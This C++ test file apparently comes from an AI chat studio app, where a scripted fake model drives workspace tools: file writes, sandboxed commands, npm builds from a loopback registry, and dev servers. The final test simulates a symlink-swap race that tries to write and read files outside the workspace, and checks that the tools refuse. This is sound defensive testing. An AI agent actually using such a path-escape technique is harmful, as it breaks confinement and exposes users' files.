        const auto events = pushesOf (r, "__llmOnSkinBuild");
        return ! events.isEmpty() && (events.getLast()["stage"] == "success" || events.getLast()["stage"] == "failed");
    }, 240000));
    const auto last = pushesOf (r, "__llmOnSkinBuild").getLast();
    ASSERT_EQ (last["stage"].toString(), "success") << last["log"].toString();
    const auto folder = W::nowPlayingSkinsRoot().getChildFile ("studio-night");
    EXPECT_TRUE (folder.getChildFile ("dist/src/App.js").loadFileAsString().contains ("Studio skin"));
    korvotest::runMessageLoopUntil ([&] { return ! r.view->isProjectBuildRunning(); }, 10000);
    const auto applied = r.call ("llmApplySkinProject", { "Studio Night" });
    ASSERT_TRUE (applied.ok) << applied.text();
    EXPECT_EQ (applied.value["entry"].toString(), folder.getChildFile ("dist/index.html").getFullPathName());
    if (demo.isNotEmpty())
    {
        EXPECT_EQ (W::resolveNowPlayingSkin().entryFile, folder.getChildFile ("dist/index.html"));
        r.view.reset();
    }
}
} // namespace aistudiotest

namespace aistudiotest
{
// A model that works through the workspace tools, one tool a turn, as the real page runs its
// tool loop: it writes a file, searches for it, lists the folder and builds a tool project, then
// answers. Each turn's request (with the previous tool results) is kept.
struct ToolScriptModel : public korvotest::RecordingChatClient<ChatStreamClient>
{
    struct Shared
    {
        juce::String workspace;
        std::vector<korvotest::RecordedChatRequest> requests;
        // Another test's script instead: the tool call of the turn after `results` results, or
        // false for the closing answer.
        std::function<bool (int results, juce::String& name, juce::var& args)> script;
    };
    std::shared_ptr<Shared> shared;
    korvotest::RecordedChatRequest current;
    juce::Array<juce::var> events;
    juce::String text;
    bool finished = false;

    explicit ToolScriptModel (std::shared_ptr<Shared> s) : shared (std::move (s)) {}
    korvotest::RecordedChatRequest& recorded() override { return current; }
    void requestRecorded() override
    {
        shared->requests.push_back (current);
        int results = 0;
        for (const auto& m : current.messages)
            results += m.role == "tool" ? 1 : 0;
        const auto root = shared->workspace;
        const auto call = [this] (const juce::String& name, const juce::var& args)
        {
            auto* o = new juce::DynamicObject();
            o->setProperty ("i", 0);
            o->setProperty ("id", "call-" + name);
            o->setProperty ("name", name);
            o->setProperty ("args", juce::JSON::toString (args, true));
            events.add (juce::var (o));
        };
        if (shared->script)
        {
            juce::String name;
            juce::var args;
            if (shared->script (results, name, args))
                call (name, args);
            else
                text = "All done.";
            finished = true;
            return;
        }
        // Held from the start: the last answer makes no call and drops it.
        juce::DynamicObject::Ptr a (new juce::DynamicObject());
        a->setProperty ("root", root);
        switch (results)
        {
            case 0: a->setProperty ("path", "notes/todo.txt"); a->setProperty ("content", "line one\nfind the needle here\n"); call ("write_file", juce::var (a.get())); break;
            case 1: a->setProperty ("query", "needle"); call ("search_code", juce::var (a.get())); break;
            case 2: a->setProperty ("command", "ls notes"); call ("run_command", juce::var (a.get())); break;
            case 3:
            {
                a->setProperty ("name", "Clock Tool");
                auto* files = new juce::DynamicObject();
                files->setProperty ("src/App.jsx", "export default function App(root) { root.textContent = 'tick'; }\n");
                a->setProperty ("files", juce::var (files));
                call ("build_tool_project", juce::var (a.get()));
                break;
            }
            default: text = "All done."; break;
        }
        finished = true;
    }
    void cancel() override {}
    bool isRunning() const override { return ! finished; }
    bool isFinished() const override { return finished; }
    juce::int64 getStartTimeMs() const override { return 1; }
    juce::String consumeNewText() override { return std::exchange (text, {}); }
    juce::String consumeNewReasoning() override { return {}; }
    juce::Array<juce::var> consumeNewToolEvents() override { return std::exchange (events, {}); }
    AIChatApiClient::FinalState takeFinalState() override { return {}; }
};

TEST (WorkspacePage, TheModelWritesSearchesListsAndBuildsThroughTheRealPage)
{
    if (juce::SystemStats::getEnvironmentVariable ("DISPLAY", {}).isEmpty())
        GTEST_SKIP() << "needs a display";
    agenttest::StubNpm stub;
    PageWindow p;
    const auto& workspace = p.workspace;
    auto model = std::make_shared<ToolScriptModel::Shared>();
    model->workspace = workspace.getFullPathName();
    p.view->makeClient = [model]() -> std::unique_ptr<ChatStreamClient> { return std::make_unique<ToolScriptModel> (model); };
    p.window->show();
    const auto evaluate = [&p] (const juce::String& script) { return p.evaluate (script); };
    ASSERT_TRUE (korvotest::runMessageLoopUntil ([&] { return evaluate ("String(!!document.getElementById('composer') && typeof window.korvo === 'object')").toString() == "true"; }, 60000));
    // The page has its session once the stored ones were read.
    ASSERT_TRUE (korvotest::runMessageLoopUntil ([&] { return evaluate ("String(document.querySelectorAll('#sessionList li').length >= 1)").toString() == "true"; }, 60000));
    evaluate ("document.getElementById('input').value = 'tidy my notes and build me a clock'; document.getElementById('send').click(); true");
    ASSERT_TRUE (korvotest::runMessageLoopUntil ([&]
    {
        return evaluate ("String([...document.querySelectorAll('#messages *')].some((n) => n.textContent === 'All done.'))").toString() == "true";
    }, 120000)) << model->requests.size() << " requests; page: " << evaluate ("document.getElementById('messages').innerText").toString()
                 << " last: " << (model->requests.empty() ? juce::String() : model->requests.back().messages.getLast().content);

    ASSERT_EQ (model->requests.size(), 5u);
    // Each tool's result as the page sent it back to the model.
    const auto result = [&] (size_t turn) { return model->requests[turn].messages.getLast().content; };
    juce::MemoryBlock written;
    workspace.getChildFile ("notes/todo.txt").loadFileAsData (written);
    EXPECT_TRUE (written == juce::MemoryBlock ("line one\nfind the needle here\n", 30));
    EXPECT_TRUE (result (1).contains ("\"bytes\":30")) << result (1);
    EXPECT_TRUE (result (2).contains ("notes/todo.txt") && result (2).contains ("find the needle here")) << result (2);
    EXPECT_TRUE (result (3).contains ("todo.txt") && result (3).contains ("\"exitOk\":true")) << result (3);
    // The command ran confined, and the chat says so under its tool call.
    EXPECT_TRUE (result (3).contains ("\"sandbox\":\"sandboxed (bubblewrap): ")) << result (3);
    EXPECT_EQ (evaluate ("String([...document.querySelectorAll('#messages .confinement')].some((n) => n.textContent.includes(': sandboxed (bubblewrap): ')))").toString(),
               "true") << evaluate ("document.getElementById('messages').innerText").toString();
    EXPECT_TRUE (result (4).contains ("\"stage\":\"success\"")) << result (4);
    EXPECT_TRUE (W::toolsRoot().getChildFile ("clock-tool/dist/index.html").existsAsFile());
    EXPECT_TRUE (model->requests[0].options.tools.getArray() != nullptr);
    // KORVO_STUDIO_SCREENSHOT names a file for a screenshot of the chat with its tool calls.
    if (const auto shot = juce::SystemStats::getEnvironmentVariable ("KORVO_STUDIO_SCREENSHOT", {}); shot.isNotEmpty())
    {
        evaluate ("document.getElementById('messages').scrollTop = 0; true");
        juce::MessageManager::getInstance()->runDispatchLoopUntil (1000);
        korvotest::runCommand ("import -window root " + shot.quoted());
    }
    std::cout << "[page tool loop] " << model->requests.size() << " requests; results: " << result (1) << " | " << result (2).substring (0, 160)
              << " | " << result (3).substring (0, 120) << " | " << result (4).substring (0, 160) << "\n";
}
} // namespace aistudiotest

namespace aistudiotest
{
// A fetch may reach the chat's own development server on loopback, and nothing else there.
TEST (WorkspacePrograms, FetchReachesTheChatsOwnDevelopmentServer)
{
    StudioRig r;
    const auto project = agenttest::makeProject (r.workspace, "site");
    agenttest::writeText (project.getChildFile (".stub-dev"), "silent");
    r.view->getDevServers().getShared()->addressWaitMs = 1000; // it prints no address: listening is enough
    project.getChildFile ("node_modules").createDirectory();
    const auto started = r.call ("llmDevStart", { project.getFullPathName() });
    ASSERT_TRUE (started.ok) << started.text();
    const auto url = started.value["url"].toString();
    const auto fetched = r.call ("llmFetchUrl", { url });
    ASSERT_TRUE (fetched.ok) << fetched.text();
    EXPECT_EQ (fetched.value["body"].toString(), "ok");
    EXPECT_TRUE (r.call ("llmDevStop", { project.getFullPathName() }).ok);
    EXPECT_TRUE (waitForStage (r, "__llmOnSkinPreview", "stopped"));
    // Stopped, its port is no longer the chat's: refused before any connection.
    EXPECT_TRUE (r.call ("llmFetchUrl", { url }).text().startsWith ("refused: the address is loopback"));
}
} // namespace aistudiotest

namespace aistudiotest
{
// Skin previews: a missing skin fails at once; stopping previews stops every server of the chat,
// one "stopped" event per folder.
TEST (StudioBuilds, PreviewsStartAndAllStop)
{
    StudioRig r;
    r.callPlain ("llmPreviewSkinProject", { "nope" });
    const auto missing = pushesOf (r, "__llmOnSkinPreview");
    ASSERT_EQ (missing.size(), 1);
    EXPECT_EQ (missing[0]["stage"].toString(), "failed");
    EXPECT_EQ (missing[0]["log"].toString(), "skin project not found: " + W::nowPlayingSkinsRoot().getChildFile ("nope").getFullPathName());

    r.callPlain ("llmSaveNowPlayingSkinProject", { "Night", "{}" });
    const auto skin = W::nowPlayingSkinsRoot().getChildFile ("night");
    agenttest::writeText (skin.getChildFile (".stub-dev"), "print127");
    skin.getChildFile ("node_modules").createDirectory();
    const auto site = agenttest::makeProject (r.workspace, "site");
    agenttest::writeText (site.getChildFile (".stub-dev"), "print127");
    site.getChildFile ("node_modules").createDirectory();
    r.callPlain ("llmPreviewSkinProject", { "Night" });
    const auto started = r.call ("llmDevStart", { site.getFullPathName() });
    ASSERT_TRUE (started.ok) << juce::JSON::toString (started.value);
    ASSERT_TRUE (waitForStage (r, "__llmOnSkinPreview", "running", 2));
    r.callPlain ("llmStopSkinPreview", {});
    juce::StringArray stopped;
    for (const auto& e : pushesOf (r, "__llmOnSkinPreview"))
        if (e["stage"] == "stopped")
            stopped.add (e["root"].toString());
    stopped.sort (false);
    juce::StringArray expected { skin.getFullPathName(), site.getFullPathName() };
    expected.sort (false);
    EXPECT_EQ (stopped, expected);
}
} // namespace aistudiotest

namespace aistudiotest
{
// A fake npm registry on loopback for one tiny package, as npm asks for it: the package
// document (its versions, each with the tarball's address, sha1 and sha512 integrity) and the
// tarball itself.
struct TinyRegistry
{
    korvotest::StreamServer server;
    korvotest::TempDir dir;
    const juce::String name = "korvo-tiny-greeting";
    const juce::String greeting = "Hello from the loopback registry";

    bool start()
    {
        if (! server.start())
            return false;
        writeBytes (dir.file ("package/package.json"), "{\"name\": \"" + name + "\", \"version\": \"1.0.0\", \"type\": \"module\", \"main\": \"index.js\"}\n");
        writeBytes (dir.file ("package/index.js"), "export const greeting = " + juce::JSON::toString (greeting) + ";\n");
        const auto tgz = dir.file ("tiny.tgz");
        const auto at = dir.get().getFullPathName().quoted ('\'');
        if (korvotest::runCommand ("tar -czf " + tgz.getFullPathName().quoted ('\'') + " -C " + at + " package") != 0)
            return false;
        const auto sha1 = korvotest::runShell ("sha1sum " + tgz.getFullPathName().quoted ('\'') + " | cut -d' ' -f1").trim();
        const auto sha512 = korvotest::runShell ("openssl dgst -sha512 -binary " + tgz.getFullPathName().quoted ('\'') + " | base64 -w0").trim();
        const auto tarballPath = "/" + name + "/-/" + name + "-1.0.0.tgz";
        const auto document = "{\"name\": \"" + name + "\", \"dist-tags\": {\"latest\": \"1.0.0\"}, \"versions\": {\"1.0.0\": {\"name\": \"" + name
                              + "\", \"version\": \"1.0.0\", \"main\": \"index.js\", \"dist\": {\"tarball\": \"" + server.url (tarballPath) + "\", \"shasum\": \""
                              + sha1 + "\", \"integrity\": \"sha512-" + sha512 + "\"}}}}";
        server.setRoute ("/" + name, korvotest::jsonRoute (document));
        korvotest::StreamRoute tarball;
        tgz.loadFileAsData (tarball.body);
        tarball.contentType = "application/octet-stream";
        tarball.sendContentLength = true;
        server.setRoute (tarballPath, tarball);
        return sha1.length() == 40 && sha512.length() == 88;
    }
};

// A tool project from its scaffold with a dependency, built by the real npm: the install reaches
// the loopback registry through the sandbox's forwarder (the only network it has), the build
// runs, and the development server serves the page, which shows what the package exports. With
// KORVO_STUDIO_DEV_SCREENSHOT set, the page is shown in a window and that file gets a screenshot.
TEST (StudioBuilds, RealNpmInstallsFromALoopbackRegistryBuildsAndServesTheTool)
{
    juce::String why;
    if (! korvo::platform::Sandbox::isAvailable (why))
        GTEST_SKIP() << why;
    Rig r;
    AssetsManager::getInstance().load();
    r.view->getDevServers().getShared()->openUrl = [] (const juce::String&) {};
    TinyRegistry registry;
    ASSERT_TRUE (registry.start());
    ASSERT_TRUE (r.call ("llmSetNpmRegistry", { registry.server.url ("/") }).ok);
    struct ClearRegistry
    {
        ~ClearRegistry() { SharedSettings::getAppProperties().getUserSettings()->removeValue ("npmRegistry"); }
    } clearRegistry;

    auto* files = new juce::DynamicObject();
    files->setProperty ("package.json", "{\"dependencies\": {\"" + registry.name + "\": \"1.0.0\"}}");
    files->setProperty ("index.html", "<!doctype html><html><head><meta charset=\"utf-8\"><link rel=\"stylesheet\" href=\"src/styles.css\"></head>"
                                      "<body><h1 id=\"root\">waiting</h1><p>served by the tool's development server</p>"
                                      "<script type=\"module\" src=\"src/page.js\"></script></body></html>\n");
    files->setProperty ("src/page.js", "import { greeting } from '/node_modules/" + registry.name + "/index.js';\ndocument.getElementById('root').textContent = greeting;\n");
    files->setProperty ("src/styles.css", "body { font-family: sans-serif; background: #14213d; color: #fca311; display: grid; place-items: center; height: 100vh; margin: 0; }\n"
                                          "h1 { font-size: 44px; } p { color: #e5e5e5; }\n");
    const auto saved = r.call ("llmSaveToolProject", { "Greeting Tool", juce::JSON::toString (juce::var (files)), false });
    ASSERT_TRUE (saved.ok) << saved.text();
    const auto project = W::toolsRoot().getChildFile ("greeting-tool");
    ASSERT_TRUE (project.getChildFile ("package.json").loadFileAsString().contains (registry.name));

    const auto build = r.call ("llmBuildToolProject", { "Greeting Tool" });
    ASSERT_TRUE (build.ok) << build.text();
    ASSERT_TRUE (korvotest::runMessageLoopUntil ([&]
    {
        const auto events = pushesOf (r, "__llmOnSkinBuild");
        return ! events.isEmpty() && (events.getLast()["stage"] == "success" || events.getLast()["stage"] == "failed");
    }, 240000));
    const auto last = pushesOf (r, "__llmOnSkinBuild").getLast();
    ASSERT_EQ (last["stage"].toString(), "success") << last["log"].toString();
    EXPECT_TRUE (project.getChildFile ("node_modules/" + registry.name + "/index.js").loadFileAsString().contains (registry.greeting));
    EXPECT_TRUE (project.getChildFile ("dist/src/page.js").existsAsFile());
    // npm asked the registry for the document and the tarball, and said who it is.
    juce::StringArray asked;
    for (const auto& q : registry.server.requests())
        asked.addIfNotAlreadyThere (q.method + " " + q.path + (q.headers["user-agent"].startsWith ("npm/") ? "" : " (not npm)"));
    // (npm also asks the registry for its own document, to see whether it is the newest.)
    asked.removeString ("GET /npm");
    EXPECT_EQ (asked.joinIntoString (", "), "GET /" + registry.name + ", GET /" + registry.name + "/-/" + registry.name + "-1.0.0.tgz");
    EXPECT_TRUE (project.getChildFile ("package-lock.json").loadFileAsString().contains (registry.server.url ("/" + registry.name + "/-/")));
    korvotest::runMessageLoopUntil ([&] { return ! r.view->isProjectBuildRunning(); }, 10000);

    // The development server serves the page and the installed module.
    const auto started = r.call ("llmDevStart", { project.getFullPathName() });
    ASSERT_TRUE (started.ok) << started.text();
    const auto url = started.value["url"].toString();
    ASSERT_TRUE (url.startsWith ("http://127.0.0.1:")) << url;
    const auto module = r.call ("llmFetchUrl", { url + "node_modules/" + registry.name + "/index.js" });
    ASSERT_TRUE (module.ok) << module.text();
    EXPECT_TRUE (module.value["body"].toString().contains (registry.greeting));

    if (juce::SystemStats::getEnvironmentVariable ("DISPLAY", {}).isNotEmpty())
    {
        // The page as the player's page host shows it.
        auto window = std::make_unique<juce::DocumentWindow> ("Greeting Tool", juce::Colours::black, 0, true);
        window->setUsingNativeTitleBar (true);
        const auto origin = url.upToLastOccurrenceOf ("/", false, false);
        auto view = std::make_unique<korvo::WebBrowserComponent> (W::makeBaseOptions ("DevPreviewTest", juce::Colours::black).withAllowedRemoteOrigin (origin));
        auto* browser = view.get();
        view->setSize (900, 560);
        window->setContentOwned (view.release(), true);
        window->centreWithSize (900, 560);
        window->setVisible (true);
        browser->goToURL (url);
        const auto shown = [&]
        {
            auto result = std::make_shared<std::optional<korvo::WebBrowserComponent::EvaluationResult>>();
            browser->evaluateJavascript ("document.getElementById('root') ? document.getElementById('root').textContent : location.href + ' ' + document.documentElement.outerHTML.slice(0, 300)",
                                         [result] (korvo::WebBrowserComponent::EvaluationResult e) { *result = e; });
            korvotest::runMessageLoopUntil ([result] { return result->has_value(); }, 10000);
            return result->has_value() && (*result)->getResult() != nullptr ? (*result)->getResult()->toString() : juce::String();
        };
        EXPECT_TRUE (korvotest::runMessageLoopUntil ([&] { return shown() == registry.greeting; }, 60000)) << shown();
        if (const auto shot = juce::SystemStats::getEnvironmentVariable ("KORVO_STUDIO_DEV_SCREENSHOT", {}); shot.isNotEmpty())
        {
            juce::MessageManager::getInstance()->runDispatchLoopUntil (1000);
            korvotest::runCommand ("import -window root " + shot.quoted());
        }
    }
    EXPECT_TRUE (r.call ("llmDevStop", { project.getFullPathName() }).ok);
    EXPECT_TRUE (waitForStage (r, "__llmOnSkinPreview", "stopped"));
}
} // namespace aistudiotest

namespace aistudiotest
{
// The model serves a project through the real chat page: a tool project from its scaffold, its
// dependency installed from the loopback registry by the build, then start_dev_server. The URL
// reaches the model and the browser opener, the page is fetched there while it runs, and after
// stop_dev_server its port is closed.
TEST (StudioBuilds, TheModelStartsAndStopsADevelopmentServerThroughTheRealPage)
{
    if (juce::SystemStats::getEnvironmentVariable ("DISPLAY", {}).isEmpty())
        GTEST_SKIP() << "needs a display";
    juce::String why;
    if (! korvo::platform::Sandbox::isAvailable (why))
        GTEST_SKIP() << why;
    PageWindow p;
    juce::StringArray opened;
    p.view->getDevServers().getShared()->openUrl = [&opened] (const juce::String& url) { opened.add (url); };
    TinyRegistry registry;
    ASSERT_TRUE (registry.start());
    SharedSettings::getAppProperties().getUserSettings()->setValue ("npmRegistry", registry.server.url ("/"));
    struct ClearRegistry
    {
        ~ClearRegistry() { SharedSettings::getAppProperties().getUserSettings()->removeValue ("npmRegistry"); }
    } clearRegistry;

    const auto project = W::toolsRoot().getChildFile ("served-greeting");
    juce::String page, module;
    int port = 0;
    auto model = std::make_shared<ToolScriptModel::Shared>();
    const auto get = [] (const juce::String& url)
    {
        auto in = juce::URL (url).createInputStream (juce::URL::InputStreamOptions (juce::URL::ParameterHandling::inAddress).withConnectionTimeoutMs (10000));
        return in != nullptr ? in->readEntireStreamAsString() : juce::String ("(no answer)");
    };
    model->script = [&] (int results, juce::String& name, juce::var& args)
    {
        auto* a = new juce::DynamicObject();
        args = juce::var (a);
        if (results == 0)
        {
            auto* files = new juce::DynamicObject();
            files->setProperty ("package.json", "{\"dependencies\": {\"" + registry.name + "\": \"1.0.0\"}}");
            files->setProperty ("index.html", "<!doctype html><html><body><h1 id=\"root\">waiting</h1><p>served live</p><script type=\"module\" src=\"src/page.js\"></script></body></html>\n");
            files->setProperty ("src/page.js", "import { greeting } from '/node_modules/" + registry.name + "/index.js';\ndocument.getElementById('root').textContent = greeting;\n");
            a->setProperty ("name", "Served Greeting");
            a->setProperty ("files", juce::var (files));
            name = "build_tool_project";
            return true;
        }
        a->setProperty ("root", project.getFullPathName());
        if (results == 1)
        {
            name = "start_dev_server";
            return true;
        }
        if (results == 2)
        {
            // What the model was told is where the page is, while the server runs.
            const auto url = juce::JSON::parse (model->requests.back().messages.getLast().content)["url"].toString();
            port = url.fromLastOccurrenceOf (":", false, false).getIntValue();
            if (url.startsWith ("http://127.0.0.1:"))
            {
                page = get (url);
                module = get (url + "node_modules/" + registry.name + "/index.js");
            }
            name = "stop_dev_server";
            return true;
        }
        return false;
    };
    p.view->makeClient = [model]() -> std::unique_ptr<ChatStreamClient> { return std::make_unique<ToolScriptModel> (model); };
    p.window->show();
    ASSERT_TRUE (p.waitFor ("String(!!document.getElementById('composer') && document.querySelectorAll('#sessionList li').length >= 1)"));
    p.evaluate ("document.getElementById('input').value = 'build the greeting tool and serve it'; document.getElementById('send').click(); true");
    ASSERT_TRUE (p.waitFor ("String([...document.querySelectorAll('#messages *')].some((n) => n.textContent === 'All done.'))", 300000))
        << model->requests.size() << " requests; page: " << p.evaluate ("document.getElementById('messages').innerText").toString();

    ASSERT_EQ (model->requests.size(), 4u);
    const auto result = [&] (size_t turn) { return model->requests[turn].messages.getLast().content; };
    ASSERT_TRUE (result (1).contains ("\"stage\":\"success\"")) << result (1);
    const auto started = juce::JSON::parse (result (2));
    const auto url = started["url"].toString();
    ASSERT_TRUE (url.startsWith ("http://127.0.0.1:")) << result (2);
    EXPECT_EQ ((int) started["port"], port);
    EXPECT_EQ (opened, juce::StringArray { url }) << "the page opens in the user's browser";
    EXPECT_TRUE (page.contains ("<h1 id=\"root\">waiting</h1>")) << page.substring (0, 400);
    EXPECT_TRUE (module.contains (registry.greeting)) << module.substring (0, 400);
    EXPECT_EQ (result (3), "true");
    // The chat shows both calls as it shows every tool call.
    EXPECT_EQ (p.evaluate ("String(['start_dev_server', 'stop_dev_server'].every((n) => [...document.querySelectorAll('#messages .tool')].some((e) => e.textContent.includes(': ' + n + '('))))").toString(),
               "true") << p.evaluate ("document.getElementById('messages').innerText").toString();
    // Stopped: nothing listens on its port any more.
    const auto listening = [port]
    {
        juce::StreamingSocket s;
        return s.connect ("127.0.0.1", port, 200);
    };
    EXPECT_TRUE (korvotest::runMessageLoopUntil ([&] { return ! listening(); }, 10000)) << "port " << port << " still open";
    std::cout << "[dev server tool] " << result (2) << " | page " << page.length() << " bytes | stop " << result (3) << "\n";
}

// The model's write and read through the real page while a folder on their path is swapped for a
// link out of the workspace between the gate's look and the act (as a command running in the
// workspace could): the model is told the path escapes, and nothing outside is written or read.
TEST (WorkspacePage, AFolderSwappedAfterTheGateKeepsTheModelsFilesInside)
{
    if (juce::SystemStats::getEnvironmentVariable ("DISPLAY", {}).isEmpty())
        GTEST_SKIP() << "needs a display";
    PageWindow p;
    const auto& workspace = p.workspace;
    const auto outside = p.dir.file ("outside");
    writeBytes (workspace.getChildFile ("a/todo.txt"), "mine");
    writeBytes (workspace.getChildFile ("b/secret.txt"), "mine too");
    writeBytes (outside.getChildFile ("a/todo.txt"), "keep");
    writeBytes (outside.getChildFile ("b/secret.txt"), "secret");
    juce::StringArray swapped;
    p.view->afterPathPassedGate = [&] (const juce::String& rel)
    {
        const auto folder = rel.upToFirstOccurrenceOf ("/", false, false);
        if ((folder != "a" && folder != "b") || swapped.contains (folder))
            return;
        swapped.add (folder);
        const auto place = workspace.getChildFile (folder);
        place.moveFileTo (workspace.getChildFile (folder + ".gone"));
        EXPECT_EQ (0, ::symlink (outside.getChildFile (folder).getFullPathName().toRawUTF8(), place.getFullPathName().toRawUTF8()));
    };
    auto model = std::make_shared<ToolScriptModel::Shared>();
    model->script = [&] (int results, juce::String& name, juce::var& args)
    {
        auto* a = new juce::DynamicObject();
        args = juce::var (a);
        a->setProperty ("root", workspace.getFullPathName());
        if (results == 0)
        {
            a->setProperty ("path", "a/todo.txt");
            a->setProperty ("content", "pwned");
            name = "write_file";
            return true;
        }
        if (results == 1)
        {
            a->setProperty ("path", "b/secret.txt");
            name = "read_file";
            return true;
        }
        return false;
    };
    p.view->makeClient = [model]() -> std::unique_ptr<ChatStreamClient> { return std::make_unique<ToolScriptModel> (model); };
    p.window->show();
    ASSERT_TRUE (p.waitFor ("String(!!document.getElementById('composer') && document.querySelectorAll('#sessionList li').length >= 1)"));
    p.evaluate ("document.getElementById('input').value = 'update my todo and read the other note'; document.getElementById('send').click(); true");
    ASSERT_TRUE (p.waitFor ("String([...document.querySelectorAll('#messages *')].some((n) => n.textContent === 'All done.'))", 120000))
        << model->requests.size() << " requests; page: " << p.evaluate ("document.getElementById('messages').innerText").toString();

    ASSERT_EQ (model->requests.size(), 3u);
    const auto result = [&] (size_t turn) { return model->requests[turn].messages.getLast().content; };
    EXPECT_EQ (swapped.joinIntoString (","), "a,b");
    EXPECT_TRUE (result (1).contains ("path escapes workspace root")) << result (1);
    EXPECT_TRUE (result (2).contains ("path escapes workspace root")) << result (2);
    EXPECT_FALSE (result (2).contains ("secret\"") || result (2).contains ("\"content\"")) << result (2);
    EXPECT_EQ (outside.getChildFile ("a/todo.txt").loadFileAsString(), "keep");
    EXPECT_EQ (outside.getChildFile ("a").getNumberOfChildFiles (juce::File::findFilesAndDirectories), 1);
    p.view->afterPathPassedGate = nullptr;
}
} // namespace aistudiotest
